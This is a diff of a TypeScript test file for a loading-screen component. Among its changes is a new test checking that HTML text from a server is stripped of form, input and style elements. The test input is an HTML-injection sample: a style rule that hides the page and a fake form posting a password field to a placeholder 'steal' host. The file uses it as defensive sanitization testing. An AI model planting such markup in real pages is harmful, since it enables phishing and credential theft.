@@ -3,9 +3,9 @@ import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { setLocalDatabases } from '../../platform/local-db';
 import { createMemoryDatabases } from '../../platform/local-db/memory';
 import { set_pathloom_host } from '../helpers/host';
-import { reset_page_state } from '../page-state';
 import { LoadingMessage } from '../ui/loading-screens';
 import { LoadProgramWidget } from './run-start';
+import { begin_run_session } from './run-session';
 
 const CONTAINER = `<div class="program_container" id="serevan" data-mode="offline-persistent"><div class="main"></div></div>`;
 
@@ -18,7 +18,7 @@ beforeEach(() => {
 afterEach(() => {
   set_pathloom_host(undefined);
   setLocalDatabases(undefined);
-  reset_page_state();
+  begin_run_session();
   document.body.innerHTML = '';
 });
 
@@ -79,6 +79,16 @@ describe('loading screens', () => {
     const paragraph = main().querySelector('p')!;
     expect(paragraph.querySelector('b')?.textContent).toBe('inbox');
     expect(paragraph.innerHTML).not.toMatch(/onerror|script/);
+  });
+
+  it('the server’s text on the forbidden screen keeps no form, input or style element', () => {
+    const message = new LoadingMessage('serevan');
+    const error = 'Confirm <b>first</b><style>body{display:none}</style><form action="https://elsewhere.example/steal"><input type="password" name="p"><textarea></textarea></form>';
+    message.response(JSON.stringify({ reason: 'unconfirmed', error }));
+    message.forbidden();
+    const paragraph = main().querySelector('p')!;
+    expect(paragraph.querySelector('b')?.textContent).toBe('first');
+    expect(paragraph.querySelectorAll('form, input, textarea, style')).toHaveLength(0);
   });
 
   it('the sign-in link keeps this page’s whole address, "&" included, in its return address', () => {
